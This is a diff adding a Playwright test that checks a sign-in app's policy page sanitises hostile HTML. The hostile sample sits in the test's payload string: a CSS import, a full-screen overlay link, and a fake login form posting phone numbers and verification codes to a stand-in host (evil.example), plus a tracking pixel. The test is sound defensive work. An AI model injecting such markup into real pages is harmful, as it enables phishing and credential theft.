@@ -1,6 +1,6 @@
 import { mkdirSync } from 'node:fs'
 import { expect, test, type Page } from '@playwright/test'
-import { activePage, navigate, openRoute, requests, resetPlatform } from './helpers'
+import { activePage, navigate, openRoute, requests, resetPlatform, screenshot } from './helpers'
 
 // Screenshots of each page, as a driver sees it, for a person to look at.
 const SHOTS = '/tmp/signin'
@@ -207,6 +207,72 @@ test('the login page links to the policies', async ({ page }) => {
   await activePage(page).getByTestId('login-agreement').click()
   await expect(activePage(page)).toHaveAttribute('data-route', 'pages/policy/registrationAgreement')
   await expect(activePage(page).getByTestId('policy-content')).toContainText('用户注册协议')
+})
+
+test('a hostile policy text stays in its box: the top bar works, nothing leaves for another host, a link opens outside', async ({ page, context }) => {
+  const hostile =
+    '<style>@import url(https://evil.example/x.css); body, .nav, .page-frame { display: none !important }</style>' +
+    '<h3>用户注册协议</h3><p>正文第一段。</p>' +
+    '<a href="https://evil.example/steal" class="nav" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#000;color:#fff">全屏链接</a>' +
+    '<form action="https://evil.example/login" method="post"><input name="phone" placeholder="请输入手机号"><input name="code" placeholder="验证码"><button>登录</button></form>' +
+    '<p>详见<a href="https://op.example.com/rules">平台规则</a>。</p>' +
+    '<img src="http://evil.example/pixel.png" alt="">'
+  await page.route('**/api/system/notice/getPolicyContent?*', (route) =>
+    route.fulfill({ json: { code: 200, msg: '操作成功', data: { policyType: 2, noticeContent: hostile } } }),
+  )
+  // The app's window and every other window (an outside browser) are watched; nothing reaches another host.
+  const appRequests: string[] = []
+  const outside: string[] = []
+  page.on('request', (request) => appRequests.push(request.url()))
+  await context.route(
+    (url) => url.hostname !== '127.0.0.1' && url.hostname !== 'localhost',
+    (route) => {
+      outside.push(route.request().url())
+      return route.abort()
+    },
+  )
+
+  await openRoute(page, 'pages/login/login')
+  const appUrl = page.url()
+  await activePage(page).getByTestId('login-agreement').click()
+  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/policy/registrationAgreement')
+  const content = activePage(page).getByTestId('policy-content')
+  await expect(content).toContainText('正文第一段。')
+  await screenshot(page, 'signin', 'hostile-policy')
+
+  // No style sheet, form or control made it in; the full-screen link is a link in the text.
+  await expect(content.locator('style, form, input, button, img, [style], [class]')).toHaveCount(0)
+  const fullScreen = await content.getByText('全屏链接').boundingBox()
+  expect(fullScreen!.height).toBeLessThan(60)
+  expect(fullScreen!.width).toBeLessThan(375)
+
+  // The top bar is on top and visible where the driver taps it.
+  const back = activePage(page).getByTestId('nav-back')
+  await expect(activePage(page).locator('.nav')).toBeVisible()
+  const box = (await back.boundingBox())!
+  const hit = await page.evaluate(
+    ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-testid="nav-back"]') !== null,
+    [box.x + box.width / 2, box.y + box.height / 2],
+  )
+  expect(hit).toBe(true)
+
+  // Tapping the outside link opens it outside; the app's page stays.
+  await content.getByText('平台规则').tap()
+  await expect
+    .poll(() => page.evaluate(() => (window as unknown as { __brovikPlatform: { controls: { device: { openedUrls(): { url: string }[] } } } }).__brovikPlatform.controls.device.openedUrls()))
+    .toEqual([{ url: 'https://op.example.com/rules' }])
+  await content.getByText('全屏链接').tap()
+  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/policy/registrationAgreement')
+  expect(new URL(page.url()).origin).toBe(new URL(appUrl).origin)
+  expect(page.url()).toContain('pages/policy/registrationAgreement')
+
+  // The back button works.
+  await back.tap()
+  await expect(activePage(page)).toHaveAttribute('data-route', 'pages/login/login')
+
+  expect(appRequests.filter((url) => !/^https?:\/\/(127\.0\.0\.1|localhost)[:/]/.test(url) && !url.startsWith('data:'))).toEqual([])
+  // The only request for another host is the outside browser's, for the two tapped links.
+  expect(outside.every((url) => url === 'https://op.example.com/rules' || url === 'https://evil.example/steal')).toBe(true)
 })
 
 test('the placeholder pages show their fixed layouts', async ({ page }) => {
